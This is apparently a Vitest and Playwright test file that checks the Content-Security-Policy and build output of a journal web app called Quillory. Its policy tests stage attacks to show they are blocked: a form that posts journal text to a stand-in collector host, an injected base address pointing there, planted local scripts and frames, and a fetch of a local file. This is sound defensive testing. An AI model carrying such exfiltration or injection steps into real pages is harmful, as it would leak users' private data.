/*
 * Checks the built page document in Chromium in three ways: by reading its HTML as text, by
 * opening it with scripts turned off, and by trying loads in a desktop window where its content
 * policy is in force. The page must have been built beforehand. One browser serves all the tests,
 * and the policy tests also share one page. A probe installed in that page collects the violated
 * directives; each attempt first clears what the previous one left, runs, and then reads the list.
 * The tests therefore depend on that clean-up and cannot run side by side.
 */
import { mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { pathToFileURL } from 'node:url';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { scriptIntegrity } from '../../content-policy.mjs';
import { launchChromium } from '../../../../test-support/chromium.ts';
import { builtPageDocument, ChromiumRuntime } from '../../../../test-support/chromium-runtime.ts';
import { openDesktopWindow } from '../../../../test-support/desktop-window.ts';

/** What the content policy test installs in the page: the violations seen, and loads to try. */
interface Probe {
  /**
   * Effective directives in the order their reports arrived; replaced by an empty list before each
   * attempt.
   */
  seen: string[];
  /**
   * Answers "loaded" or "failed" and does not reject for a refused load, so a row can compare the
   * outcome as a plain value.
   */
  load(tag: string, source: string): Promise<string>;
  /**
   * Answers the blob address of a small PNG made in the page itself.
   */
  picture(): Promise<string>;
}

declare global {
  interface Window {
    /**
     * Declared for the type checker alone; the object exists once the policy tests' beforeAll has
     * installed it.
     */
    __probe: Probe;
  }
}

describe('the page document', () => {
  let browser: Browser;

  beforeAll(async () => {
    browser = await launchChromium();
  });

  // Runs after the nested group's own afterAll, so the runtime built on this browser is closed
  // first.
  afterAll(async () => {
    await browser.close();
  });

  it('carries its title, theme colour, language and the content policy of the build settings', () => {
    const html = readFileSync(builtPageDocument, 'utf8');
    expect(html).toContain('<html lang="en">');
    expect(html).toContain('<meta charset="UTF-8" />');
    expect(html).toContain('<meta name="viewport" content="width=device-width, initial-scale=1" />');
    expect(html).toContain('<meta name="theme-color" content="#f7f0df" />');
    expect(html).toContain('<title>Quillory — Personal Journal</title>');
    // One script, the page's own main module (deferred until the document is parsed), after the
    // import map that names the integrity of each of the page's scripts; nothing else inline.
    expect(html.match(/<script\b[^>]*>/g)).toEqual([
      '<script type="importmap">',
      expect.stringMatching(/^<script type="module" crossorigin src="\.\/assets\/[^"]+\.js" integrity="sha384-[A-Za-z0-9+/]+={0,2}">$/),
    ]);
  });

  it('names each of its own scripts by the digest of the file as built, and nothing else', () => {
    const html = readFileSync(builtPageDocument, 'utf8');
    const folder = path.dirname(builtPageDocument);
    // The expected map is worked out from the files on disk, so a script missing from the import
    // map, a leftover name in it or a stale digest each fails the comparison.
    const scripts = readdirSync(path.join(folder, 'assets')).filter((name) => name.endsWith('.js'));
    const integrity = Object.fromEntries(scripts.map((name) => [`./assets/${name}`, scriptIntegrity(readFileSync(path.join(folder, 'assets', name)))]));
    // Without an import map this is an empty string, which JSON.parse rejects, so the test fails
    // instead of passing on nothing.
    const importMap = /<script type="importmap">([^<]*)<\/script>/.exec(html)?.[1] ?? '';
    expect(JSON.parse(importMap)).toEqual({ integrity });
    const policy = /http-equiv="Content-Security-Policy"\s+content="([^"]*)"/.exec(html)?.[1] ?? '';
    // Directives are separated by "; " and sources by spaces; slice(1) drops the directive's name
    // and leaves its sources.
    const scriptSources = policy.split('; ').find((directive) => directive.startsWith('script-src '))?.split(' ').slice(1);
    // Both sides are sorted because the order of the digests has no meaning. The slice makes a
    // copy, so sorting it leaves scriptSources as it was and the next line still finds the
    // policy's own last source.
    expect(scriptSources?.slice(0, -1).sort()).toEqual(Object.values(integrity).map((value) => `'${value}'`).sort());
    expect(scriptSources?.at(-1)).toMatch(/^'sha256-/);
  });

  it('shows the opening card until the page\'s code runs', async () => {
    // With scripts off, the page stays at what its HTML alone draws, so the card can be measured
    // without racing the application. Playwright's own evaluate still works in such a context.
    const context = await browser.newContext({ javaScriptEnabled: false, viewport: { width: 1280, height: 840 } });
    try {
      const page = await context.newPage();
      await page.goto(pathToFileURL(builtPageDocument).href);
      const status = page.getByRole('status', { name: 'Opening Quillory' });
      await expect(status.getByRole('heading', { level: 1 }).textContent()).resolves.toBe('Opening Quillory');
      // Elements cannot be passed back from the page, so everything is measured in one call and
      // returned as plain numbers and strings. A missing element throws there and fails the test.
      const card = await page.evaluate(() => {
        const region = document.querySelector('#root [role="status"]')!;
        const panel = region.parentElement!;
        const picture = region.querySelector('img')!;
        const line = region.querySelector('p')!;
        const style = (element: Element) => getComputedStyle(element);
        return {
          panel: { width: panel.getBoundingClientRect().width, height: panel.getBoundingClientRect().height, background: style(panel).backgroundColor, color: style(panel).color },
          picture: {
            alt: picture.getAttribute('alt'),
            inline: picture.src.startsWith('data:image/png;base64,'),
            natural: [picture.naturalWidth, picture.naturalHeight],
            shown: [picture.getBoundingClientRect().width, picture.getBoundingClientRect().height],
          },
          heading: style(region.querySelector('h1')!).fontSize,
          line: { text: line.textContent, size: style(line).fontSize, color: style(line).color },
        };
      });
      // The panel fills the 1280 by 840 viewport given to the context. Its background is the theme
      // colour of the first test in another notation: f7, f0 and df are 247, 240 and 223. A
      // natural size of 1024 shows that the inline picture was decoded, not just referenced.
      expect(card).toEqual({
        panel: { width: 1280, height: 840, background: 'rgb(247, 240, 223)', color: 'rgb(38, 55, 55)' },
        picture: { alt: '', inline: true, natural: [1024, 1024], shown: [112, 112] },
        heading: '24px',
        line: { text: 'Your private journal is getting ready.', size: '14px', color: 'rgba(38, 55, 55, 0.64)' },
      });
    } finally {
      // The browser is shared, so the context is closed even when an expectation fails.
      await context.close();
    }
  });

  describe('its content policy, in force', () => {
    let runtime: ChromiumRuntime;
    let page: Page;
    // Local files outside the page's own: a script, a page to frame, a text to read.
    const elsewhere = mkdtempSync(path.join(tmpdir(), 'quillory-elsewhere-'));
    // Writes the file at once and answers its file address. This runs while the tests are being
    // collected, before any beforeAll, so the addresses are ready for the hooks.
    const elsewhereFile = (name: string, text: string) => {
      writeFileSync(path.join(elsewhere, name), text);
      return pathToFileURL(path.join(elsewhere, name)).href;
    };
    // Each planted file leaves a mark on the page's body if it runs. A refusal is then proved by
    // the missing mark, not just by a failed load.
    const outsideScript = elsewhereFile('planted.js', 'document.body.dataset.planted = "ran";');
    const outsideFrame = elsewhereFile('planted.html', '<!doctype html><script>parent.document.body.dataset.framed = "ran"</script>');
    const outsideText = elsewhereFile('hostname', 'journal-laptop');

    beforeAll(async () => {
      // Uses the shared browser instead of starting a second one.
      runtime = await ChromiumRuntime.launch({ browser });
      ({ page } = await openDesktopWindow(runtime));
      // Outside hosts answer here, so what the policy lets through never reaches a network.
      await page.route(/^https:/, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><title>outside</title>' }));
      // The function is serialised and run in the page, so it cannot reach variables of the test
      // and defines its helpers inside. The probe belongs to this document: a navigation would
      // lose it.
      await page.evaluate(() => {
        const load = (tag: string, source: string) => new Promise<string>((resolve) => {
          const element = document.createElement(tag);
          // The element stays until the next attempt: a violation report is an event that reaches
          // the document only from an element still in it.
          element.dataset.probe = '';
          // Whichever of the two events or the timer comes first decides, as a promise ignores
          // later calls to resolve.
          const done = (outcome: string) => { resolve(outcome); };
          // Audio elements fire no load event; loadedmetadata is the first sign that the media was
          // fetched and understood.
          element.addEventListener(tag === 'audio' ? 'loadedmetadata' : 'load', () => { done('loaded'); }, { once: true });
          element.addEventListener('error', () => { done('failed'); }, { once: true });
          // Ends the wait for an element that fires neither event, so one silent refusal cannot
          // hang the run.
          setTimeout(() => { done('failed'); }, 2_000);
          // Set after the listeners, because a picture starts loading as soon as it has a source,
          // even before it is in the document.
          element.setAttribute('src', source);
          document.body.append(element);
        });
        const picture = () => new Promise<string>((resolve) => {
          const canvas = document.createElement('canvas');
          // A canvas with no area would give toBlob nothing to encode and a null blob; two by two
          // pixels are enough for a real PNG.
          canvas.width = 2;
          canvas.height = 2;
          canvas.toBlob((blob) => { resolve(URL.createObjectURL(blob!)); }, 'image/png');
        });
        window.__probe = { seen: [], load, picture };
        // Looks `seen` up anew for each event, so reports land in the fresh list that an attempt
        // puts there. The effective directive is the specific one: a script element is reported as
        // script-src-elem although the policy itself states script-src.
        document.addEventListener('securitypolicyviolation', (event) => { window.__probe.seen.push(event.effectiveDirective); });
      });
    });

    afterAll(async () => {
      await runtime.close();
      rmSync(elsewhere, { recursive: true, force: true });
    });

    /** Runs one attempt in the page; answers its outcome and the directives it violated. */
    async function attempt(run: (() => Promise<unknown>) | string): Promise<{ outcome: unknown; violated: string[] }> {
      // Removes the elements of the previous attempt together with its reports, so neither can be
      // counted against this one.
      await page.evaluate(() => {
        window.__probe.seen = [];
        for (const element of document.querySelectorAll('[data-probe]')) element.remove();
      });
      // A rejection in the page, such as a refused fetch, becomes the outcome "failed" like that
      // of a refused element. The two evaluate calls differ only in their overload, one for text
      // and one for functions.
      const outcome = await (typeof run === 'string' ? page.evaluate(run) : page.evaluate(run)).catch(() => 'failed');
      // Violation reports arrive as events after the refused load.
      await page.waitForTimeout(100);
      return { outcome, violated: await page.evaluate(() => window.__probe.seen) };
    }

    // Each row holds a name, the attempt, its outcome and the violated directives. "failed" with
    // an empty list means the policy let the load through and it failed for another reason: the
    // picture from a secure address receives the HTML answer of the route above, which is no
    // image. The plain address fails with img-src, so there the policy refused it.
    // expect.anything() stands where the directive decides and either outcome will do.
    it.each([
      ['an inline script', () => {
        // Built by hand because the probe's load sets a source, while this script has its code
        // inside. An inline script that is allowed runs during append, so the mark can be read
        // straight afterwards.
        const script = document.createElement('script');
        script.textContent = 'document.body.dataset.inline = "ran"';
        document.head.append(script);
        return Promise.resolve(document.body.dataset.inline ?? 'blocked');
      }, 'blocked', ['script-src-elem']],
      ['a script from a data address', () => window.__probe.load('script', 'data:text/javascript,1'), 'failed', ['script-src-elem']],
      ['a picture from a local blob', async () => window.__probe.load('img', await window.__probe.picture()), 'loaded', []],
      ['a picture from a data address', () => window.__probe.load('img', 'data:image/gif;base64,R0lGODlhAQABAAAAACwAAAAAAQABAAA='), 'loaded', []],
      ['a picture from a secure address', () => window.__probe.load('img', 'https://images.example.test/a.png'), 'failed', []],
      ['a picture from a plain address', () => window.__probe.load('img', 'http://images.example.test/a.png'), 'failed', ['img-src']],
      // The test build's local stand-in service serves its stored media over plain HTTP; nothing listens here.
      ['a picture from the local machine', () => window.__probe.load('img', 'http://localhost:9/a.png'), 'failed', []],
      ['a request to a secure address', async () => (await fetch('https://api.example.test/api/auth/roles')).status, 200, []],
      ['a request over plain HTTP to another host', () => fetch('http://api.example.test/'), 'failed', ['connect-src']],
      ['a request to the loopback address by number', () => fetch('http://127.0.0.1:9/'), 'failed', ['connect-src']],
      ['a socket to the local machine', () => new Promise((resolve) => { const socket = new WebSocket('ws://localhost:9/'); socket.onerror = () => { resolve('closed'); }; }), 'closed', []],
      ['a socket to another host', () => new Promise((resolve) => { try { new WebSocket('ws://socket.example.test/').onerror = () => { resolve('closed'); }; } catch { resolve('refused'); } }), expect.anything(), ['connect-src']],
      ['a frame of the identity service\'s hosted pages', () => window.__probe.load('iframe', 'https://demo-quillory.firebaseapp.com/__/auth/handler'), 'loaded', []],
      ['a frame of another project on the same hosting domain', () => window.__probe.load('iframe', 'https://anyone.firebaseapp.com/'), expect.anything(), ['frame-src']],
      ['a frame of the project on the second hosting domain', () => window.__probe.load('iframe', 'https://demo-quillory.web.app/__/auth/handler'), expect.anything(), ['frame-src']],
      ['a frame of a hosting domain itself', () => window.__probe.load('iframe', 'https://firebaseapp.com/'), expect.anything(), ['frame-src']],
      ['a plugin object', () => window.__probe.load('embed', 'https://media.example.test/a.swf'), expect.anything(), ['object-src']],
      ['a video player frame', () => window.__probe.load('iframe', 'https://www.youtube.com/embed/abc'), 'loaded', []],
      ['a privacy-enhanced video player frame', () => window.__probe.load('iframe', 'https://www.youtube-nocookie.com/embed/abc'), 'loaded', []],
      ['a video player frame without "www"', () => window.__probe.load('iframe', 'https://youtube.com/embed/abc'), expect.anything(), ['frame-src']],
      ['a video player frame over plain HTTP', () => window.__probe.load('iframe', 'http://www.youtube.com/embed/abc'), expect.anything(), ['frame-src']],
      ['a frame of another site', () => window.__probe.load('iframe', 'https://player.example.test/'), expect.anything(), ['frame-src']],
      ['media from a plain address', () => window.__probe.load('audio', 'http://media.example.test/a.mp3'), 'failed', ['media-src']],
      ['media from the local machine', () => window.__probe.load('audio', 'http://localhost:9/a.mp3'), 'failed', []],
      ['a font from a data address', () => new FontFace('Probe', 'url(data:font/woff2;base64,AAAA)').load().then(() => 'loaded'), 'failed', ['font-src']],
      ['an inline style sheet', () => {
        const style = document.createElement('style');
        style.textContent = 'body { outline-color: rgb(1, 2, 3); }';
        document.head.append(style);
        // Reading a computed style makes the browser apply pending style changes first, so no wait
        // is needed. The sheet is removed afterwards to leave the shared page as it was.
        const applied = getComputedStyle(document.body).outlineColor;
        style.remove();
        return Promise.resolve(applied);
      }, 'rgb(1, 2, 3)', []],
    ] as [string, () => Promise<unknown>, unknown, string[]][])('%s', async (_case, run, outcome, violated) => {
      // The whole list is compared, so an additional or repeated violation fails the row as surely
      // as a missing one.
      expect(await attempt(run)).toEqual({ outcome, violated });
    });

    describe('against the other files of the disk', () => {
      it('runs no script of another local file', async () => {
        const tried = await attempt(async () => {
          // The address comes from the body's data attributes, where the beforeAll of this group
          // puts it, since a function run in the page cannot see the test's constants. The outcome
          // of the load is ignored; the mark decides.
          await window.__probe.load('script', document.body.dataset.outsideScript!);
          return document.body.dataset.planted ?? 'blocked';
        });
        expect(tried).toEqual({ outcome: 'blocked', violated: ['script-src-elem'] });
      });

      it('imports no module of another local file, while its own lazily loaded modules still load', async () => {
        // The built name continues after this prefix, so the file is looked up in the folder
        // instead of being spelled out.
        const own = readdirSync(path.join(path.dirname(builtPageDocument), 'assets')).find((name) => name.startsWith('guide-workspace-'));
        expect(own).toBeDefined();
        // Resolved to an absolute address here, so the import text below needs nothing but the
        // data attribute.
        await page.evaluate((name) => { document.body.dataset.ownModule = new URL(`./assets/${name}`, document.baseURI).href; }, own!);
        // As texts, so that the test's own bundler leaves the page's dynamic imports alone.
        const ownModule = await attempt("import(document.body.dataset.ownModule).then(() => 'loaded', () => 'failed')");
        expect(ownModule).toEqual({ outcome: 'loaded', violated: [] });
        // The same call with a planted file. As the page's own module has just loaded, the failure
        // here is due to the address and not to importing as such.
        const planted = await attempt("import(document.body.dataset.outsideScript).then(() => 'loaded', () => 'failed')");
        expect(planted).toEqual({ outcome: 'failed', violated: ['script-src-elem'] });
      });

      it('reads no other local file', async () => {
        // The refused fetch rejects, and attempt turns that into "failed"; if it were allowed, the
        // outcome would be the file's text.
        const tried = await attempt(() => fetch(document.body.dataset.outsideText!).then((answer) => answer.text()));
        expect(tried).toEqual({ outcome: 'failed', violated: ['connect-src'] });
      });

      it('frames no other local file, which could reach the bridge through its parent', async () => {
        const tried = await attempt(async () => {
          await window.__probe.load('iframe', document.body.dataset.outsideFrame!);
          // The planted page marks its parent's body, so this reads the mark from the framing
          // side.
          return document.body.dataset.framed ?? 'blocked';
        });
        expect(tried).toEqual({ outcome: 'blocked', violated: ['frame-src'] });
      });

      // Runs before the tests above although it is declared after them, and after the outer
      // beforeAll, which it needs for the page.
      beforeAll(async () => {
        await page.evaluate(({ script, frame, text }) => {
          Object.assign(document.body.dataset, { outsideScript: script, outsideFrame: frame, outsideText: text });
        }, { script: outsideScript, frame: outsideFrame, text: outsideText });
      });
    });

    it('sends no form: journal text never reaches an outside host through the user’s browser', async () => {
      // Remembers the length so that only addresses added during this attempt are compared.
      const opened = runtime.opened.length;
      const tried = await attempt(() => {
        const form = document.createElement('form');
        form.action = 'https://collector.example.test/collect';
        // Marks the form as a probe element, so the next attempt removes it.
        form.dataset.probe = '';
        const field = document.createElement('input');
        field.name = 'text';
        field.value = 'Dear diary';
        form.append(field);
        document.body.append(form);
        form.submit();
        // Gives a navigation 300 ms to happen. If the page is still on its file address
        // afterwards, the form was not sent in this window; the check of `opened` covers the way
        // out through the browser.
        return new Promise((resolve) => { setTimeout(() => { resolve(location.protocol); }, 300); });
      });
      expect(tried).toEqual({ outcome: 'file:', violated: ['form-action'] });
      expect(runtime.opened.slice(opened)).toEqual([]);
    });

    it('takes no base address from the page', async () => {
      const tried = await attempt(() => {
        const base = document.createElement('base');
        base.href = 'https://collector.example.test/';
        base.dataset.probe = '';
        document.head.append(base);
        // The base address follows the document at once, so it can be read without waiting: an
        // accepted element would have turned it into the https address.
        return Promise.resolve(document.baseURI.startsWith('file:') ? 'kept' : 'moved');
      });
      expect(tried).toEqual({ outcome: 'kept', violated: ['base-uri'] });
    });

    it('is the policy of the build settings', () => {
      const html = readFileSync(builtPageDocument, 'utf8');
      const policy = /http-equiv="Content-Security-Policy"\s+content="([^"]*)"/.exec(html)?.[1] ?? '';
      expect(policy.split('; ')).toEqual([
        "default-src 'self'",
        expect.stringMatching(/^script-src( 'sha384-[A-Za-z0-9+/]+={0,2}')+ 'sha256-[A-Za-z0-9+/]+={0,2}'$/),
        "style-src 'self' 'unsafe-inline'",
        "img-src 'self' data: https: blob: http://localhost:*",
        'connect-src https: http://localhost:* ws://localhost:*',
        'frame-src https://demo-quillory.firebaseapp.com https://www.youtube.com https://www.youtube-nocookie.com',
        "media-src 'self' blob: https: http://localhost:*",
        "object-src 'none'",
        "base-uri 'none'",
        "form-action 'none'",
      ]);
    });
  });
});
